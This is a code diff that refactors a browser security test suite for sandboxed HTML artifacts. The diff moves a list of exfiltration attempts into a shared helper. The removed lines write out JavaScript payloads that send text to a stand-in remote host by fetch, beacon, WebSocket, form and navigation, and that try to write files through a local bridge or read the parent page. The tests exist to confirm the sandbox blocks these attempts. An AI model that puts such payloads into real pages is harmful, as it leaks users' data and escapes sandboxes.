@@ -8,43 +8,10 @@ import type { Browser, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { WebSocket } from 'ws';
 import { HTML_ARTIFACT_CONTENT_RULE, HTML_ARTIFACT_SANDBOX, type PublishedArtifact } from '../../src/shared/htmlArtifact.ts';
-import { uploadAddress } from '../../src/shared/upload.ts';
 import { chromiumPath, launchChromium } from '../support/chromium.ts';
 import { startInProcessBackend, type InProcessBackend } from '../support/inProcessBackend.ts';
+import { LEAK_ATTEMPTS, LEAKED, leakArtifactHtml, reachInAttempts, REFUSED_REACH, watchLeaks, type LeakWatch } from '../support/leakAttempts.ts';
 import { describeUnless } from '../support/skips.ts';
-
-/** One way out; `{leak}` is a fresh address of the remote site, `{ws}` its WebSocket form. */
-interface Attempt { name: string; head?: string; script: string }
-
-const ATTEMPTS: Attempt[] = [
-  { name: 'fetch', script: `fetch('{leak}').then(() => report('reached'), () => report('failed'));` },
-  { name: 'XMLHttpRequest', script: `const x = new XMLHttpRequest(); x.onload = () => report('reached'); x.onerror = () => report('failed'); x.open('GET', '{leak}'); x.send();` },
-  { name: 'an image', script: `const i = new Image(); i.onload = () => report('reached'); i.onerror = () => report('failed'); i.src = '{leak}'; document.body.append(i);` },
-  { name: 'a script source', script: `const s = document.createElement('script'); s.onload = () => report('reached'); s.onerror = () => report('failed'); s.src = '{leak}'; document.body.append(s);` },
-  { name: 'a style sheet', script: `const l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = () => report('reached'); l.onerror = () => report('failed'); l.href = '{leak}'; document.head.append(l);` },
-  { name: 'a form submission', script: `const f = document.createElement('form'); f.method = 'post'; f.action = '{leak}'; document.body.append(f); f.submit();` },
-  { name: 'setting location', script: `location.href = '{leak}';` },
-  { name: 'a meta refresh', head: `<meta http-equiv="refresh" content="0;url={leak}">`, script: '' },
-  { name: 'a link click', script: `const a = document.createElement('a'); a.href = '{leak}'; document.body.append(a); a.click();` },
-  { name: 'a link click into the whole window', script: `const a = document.createElement('a'); a.href = '{leak}'; a.target = '_top'; document.body.append(a); a.click();` },
-  { name: 'a link click into a new window', script: `const a = document.createElement('a'); a.href = '{leak}'; a.target = '_blank'; document.body.append(a); a.click();` },
-  { name: 'window.open', script: `report(window.open('{leak}') === null ? 'no window' : 'opened');` },
-  { name: 'navigating the page around it', script: `top.location.href = '{leak}';` },
-  { name: 'a WebSocket', script: `const w = new WebSocket('{ws}'); w.onopen = () => report('reached'); w.onerror = () => report('failed');` },
-  { name: 'a nested frame', script: `const f = document.createElement('iframe'); f.src = '{leak}'; document.body.append(f);` },
-  { name: 'a beacon', script: `report(navigator.sendBeacon('{leak}', 'case text') ? 'queued' : 'refused');` },
-];
-
-/** The artifact: its script marks its own document, then tries one way out and reports what happened. */
-function artifactHtml(attempt: Attempt, leak: string): string {
-  const fill = (text: string) => text.replaceAll('{leak}', leak).replaceAll('{ws}', leak.replace('http:', 'ws:'));
-  return `<!doctype html><html><head>${fill(attempt.head ?? '')}</head><body><p id="status">waiting</p><script>
-document.getElementById('status').textContent = 'script ran';
-const report = (outcome) => { document.body.dataset.outcome = outcome; };
-addEventListener('securitypolicyviolation', (e) => report('refused by ' + e.effectiveDirective));
-try { ${fill(attempt.script)} } catch (e) { report('threw ' + e.name); }
-</script></body></html>`;
-}
 
 describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML artifacts in Chromium', () => {
   let world: InProcessBackend;
@@ -54,7 +21,7 @@ describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML a
   let remote: Server;
   let remoteOrigin: string;
   const reachedRemote: string[] = [];
-  const consoleLines: string[] = [];
+  let leaks: LeakWatch;
 
   beforeAll(async () => {
     world = await startInProcessBackend();
@@ -70,16 +37,9 @@ describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML a
     browser = await launchChromium();
     const context = await browser.newContext();
     page = await context.newPage();
-    page.on('console', (message) => consoleLines.push(message.text()));
-    context.on('page', (popup) => consoleLines.push(`popup ${popup.url()}`));
     await page.goto(await world.freshLaunchUrl());
     await page.waitForFunction(() => document.title === 'Artifact host');
-    // The host page's own refusals of what a frame navigates to (its frame sources).
-    await page.evaluate(() => {
-      const seen: string[] = [];
-      (window as unknown as { seen: string[] }).seen = seen;
-      addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
-    });
+    leaks = await watchLeaks(page, reachedRemote);
   });
   afterAll(async () => {
     await browser?.close();
@@ -116,29 +76,18 @@ describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML a
   });
 
   it('runs the artifact\'s inline script, which changes its own document', async () => {
-    await frame(await publish(artifactHtml({ name: 'nothing', script: '' }, `${remoteOrigin}/unused`)), 'runs');
+    await frame(await publish(leakArtifactHtml({ name: 'nothing', script: '' }, `${remoteOrigin}/unused`)), 'runs');
     await expect.poll(() => framed('runs').locator('#status').textContent()).toBe('script ran');
   });
 
-  it.each(ATTEMPTS)('reaches nothing through $name', async (attempt) => {
+  it.each(LEAK_ATTEMPTS)('reaches nothing through $name', async (attempt) => {
     const leak = `${remoteOrigin}/leak/${encodeURIComponent(attempt.name)}?text=case%20text`;
-    const url = await publish(artifactHtml(attempt, leak));
-    const hostRefusals = () => page.evaluate(() => (window as unknown as { seen: string[] }).seen.length);
-    const before = { console: consoleLines.length, host: await hostRefusals() };
+    const url = await publish(leakArtifactHtml(attempt, leak));
+    await leaks.begin();
     await frame(url, attempt.name);
-    // The attempt is over once the browser said what became of it: the artifact's own report, the
-    // host page's refusal (of a frame navigating away, whose document is then an error page), or a
-    // refusal in the console that names the address or the artifact.
-    const token = url.slice(url.lastIndexOf('/') + 1);
-    const decided = async () => {
-      const outcome = await framed(attempt.name).locator('body').getAttribute('data-outcome', { timeout: 1000 }).catch(() => null);
-      if (outcome) return `artifact: ${outcome}`;
-      if ((await hostRefusals()) > before.host) return 'host page refused it';
-      const line = consoleLines.slice(before.console).find((text) => text.includes(remoteOrigin) || text.includes(token));
-      return line ? `console: ${line}` : reachedRemote.length ? 'reached the remote site' : null;
-    };
+    const decided = () => leaks.outcome(framed(attempt.name), url, leak);
     await expect.poll(decided).not.toBeNull();
-    expect(await decided()).not.toMatch(/reached|opened|queued/);
+    expect(await decided()).not.toMatch(LEAKED);
     expect(reachedRemote).toEqual([]);
     expect(page.context().pages()).toHaveLength(1);
     expect(page.url()).toBe(`${origin}/`);
@@ -146,18 +95,9 @@ describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML a
 
   it('cannot call the bridge, nor upload, nor reach the page around it', async () => {
     const matterFile = join(world.root, 'leaked.txt');
-    const bridgeCall = `const w = new WebSocket('ws://127.0.0.1:${world.info.port}/bridge');
-      w.onopen = () => { w.send(JSON.stringify({ jsonrpc: '2.0', id: 1, method: 'WriteTextFile', params: [${JSON.stringify(matterFile)}, 'leaked'] })); report('reached'); };
-      w.onerror = () => report('failed');`;
-    const cases: [string, string][] = [
-      ['the bridge', bridgeCall],
-      ['the upload endpoint', `fetch('${origin}${uploadAddress({ target: { kind: 'composer', sessionId: 'session-1-leak' }, fileName: 'leak.txt' })}', { method: 'POST', body: 'leak' }).then(() => report('reached'), () => report('failed'));`],
-      ['the page around it', `try { report(String(parent.document.title)); } catch (e) { report('threw ' + e.name); }`],
-      ['the page\'s bridge object', `try { report(typeof parent.quorviawork); } catch (e) { report('threw ' + e.name); }`],
-    ];
-    for (const [name, script] of cases) {
-      await frame(await publish(artifactHtml({ name, script }, `${remoteOrigin}/unused`)), name);
-      await expect.poll(() => framed(name).locator('body').getAttribute('data-outcome')).toMatch(/^(failed|refused by connect-src|threw SecurityError)$/);
+    for (const attempt of reachInAttempts(origin, matterFile)) {
+      await frame(await publish(leakArtifactHtml(attempt, `${remoteOrigin}/unused`)), attempt.name);
+      await expect.poll(() => framed(attempt.name).locator('body').getAttribute('data-outcome')).toMatch(REFUSED_REACH);
     }
     expect(existsSync(matterFile)).toBe(false);
     expect(existsSync(join(world.appData, 'drops', 'session-1-leak'))).toBe(false);
@@ -175,7 +115,7 @@ describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML a
   });
 
   it('is not shown when another site frames it', async () => {
-    const url = await publish(artifactHtml({ name: 'elsewhere', script: '' }, `${remoteOrigin}/unused`));
+    const url = await publish(leakArtifactHtml({ name: 'elsewhere', script: '' }, `${remoteOrigin}/unused`));
     const other = await page.context().newPage();
     await other.route(`${remoteOrigin}/host`, (route) => route.fulfill({ contentType: 'text/html', body: `<iframe src="${url}"></iframe>` }));
     // The page's load waits for its frame, shown or refused.
